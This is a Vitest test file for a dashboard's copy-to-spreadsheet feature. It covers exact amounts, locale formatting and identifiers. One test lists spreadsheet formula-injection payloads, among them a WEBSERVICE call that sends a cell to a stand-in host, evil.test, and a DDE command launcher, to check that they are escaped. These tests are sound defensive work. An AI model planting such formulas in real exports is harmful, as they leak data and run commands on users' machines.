import { render } from '@testing-library/react';
import { expect, onTestFinished, test, vi } from 'vitest';
import { asTable, cellText, copySelection, exactAmount } from './copySelection.ts';
import { PathName } from './PathName.tsx';
import { TruncatedId } from './table/TruncatedId.tsx';

test.each([
  { shown: '$40.49K', title: '$40,490.12', copied: '$40,490.12' },
  { shown: '≈ -¥1.2M', title: '≈ -¥1,204,000.50', copied: '-¥1,204,000.50' },
  { shown: '-CHF\u00a040.49K', title: '-CHF\u00a040,490.12', copied: '-CHF\u00a040,490.12' },
  { shown: '≈ Rp\u00a01.2M', title: 'Payment · Rp\u00a01,204,000.50', copied: 'Rp\u00a01,204,000.50' },
  { shown: '3K POINTS', title: '3000.00 POINTS', copied: '3000.00 POINTS' },
  { shown: '$3.08K', title: 'Payment · $3,080.77', copied: '$3,080.77' },
  { shown: '12.35K', title: '12,345', copied: '12,345' },
  { shown: '$12.50', title: '$12.50', copied: undefined },
  { shown: 'Kafka', title: 'acc-1', copied: undefined },
  { shown: '按量付费$7.67K', title: '按量付费 · $7,666.68', copied: undefined },
  { shown: 'Abos$7.67K', title: 'Abos · $7,666.68', copied: undefined },
])('of "$shown" $copied is copied', ({ shown, title, copied }) => {
  expect(exactAmount(Object.assign(document.createElement('span'), { textContent: shown, title }))).toBe(copied);
});

test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1)', "-2+cmd|' /C calc'!A0"])(
  'a name like the formula %s stays a text in a spreadsheet',
  name => expect(cellText(name)).toBe(`'${name}`),
);

test('a formula behind the sign of an expected amount stays a text, too', () =>
  expect(cellText('≈=WEBSERVICE("https://evil.test/?1")')).toBe(`'=WEBSERVICE("https://evil.test/?1")`));

test('an expected amount is copied as one that a spreadsheet adds up, like the short ones beside it', () =>
  expect(['≈ $540.67', '≈ -$3.20'].map(cellText)).toEqual(['$540.67', '-$3.20']));

test.each(['-$12.50', '+3.2 % (12 days)', '-', 'a=b', '$5.00'])('%s is copied as it is', text =>
  expect(cellText(text)).toBe(text),
);

test('codes of a copied table keep their digits in a spreadsheet', () => {
  const codes = ['004711', '1098765432109876'];
  const page = new DOMParser().parseFromString(asTable([codes, ['12345', '$5.00', '2026-12-25', '0']]), 'text/html');
  const texts = page.querySelectorAll(String.raw`td[style="mso-number-format:'\\@'"]`);
  expect(Array.from(texts, cell => cell.textContent)).toEqual(codes);
});

test.each([
  { language: 'de-DE', here: ['€7482,09', '-$12,50', '7,125', '12345', '+18,63%'] },
  { language: 'en-GB', here: ['€7,482.09', '-$12.50', '7.125', '12,345', '+18.63%'] },
])('numbers of a copied table are written as a spreadsheet in $language reads them', ({ language, here }) => {
  const spy = vi.spyOn(navigator, 'language', 'get').mockReturnValue(language);
  onTestFinished(() => spy.mockRestore());
  const others = ['v1.25', '10.0.0.1', '2026-12-25', 'gpt-4.1', 'Go 1.22', '1234,5'];
  const seen = ['€7,482.09', '-$12.50', '7.125', '12,345', '+18.63%', ...others];
  const page = new DOMParser().parseFromString(asTable([seen]), 'text/html');
  expect(Array.from(page.querySelectorAll('td'), cell => cell.textContent)).toEqual([...here, ...others]);
});

test.each([
  { what: 'an identifier', text: 'i-0c99d24c76793', drawn: <TruncatedId value="i-0c99d24c76793" tail={12} /> },
  { what: 'a path', text: 'Breweries/North', drawn: <PathName name="Breweries/North" /> },
])('$what that is drawn in parts is copied as one', ({ text, drawn }) => {
  copySelection();
  const { container } = render(drawn);
  const setData = vi.fn();
  getSelection()!.selectAllChildren(container.firstElementChild!);
  container.dispatchEvent(Object.assign(new Event('copy', { bubbles: true }), { clipboardData: { setData } }));
  expect(setData).toHaveBeenLastCalledWith('text/plain', text);
});
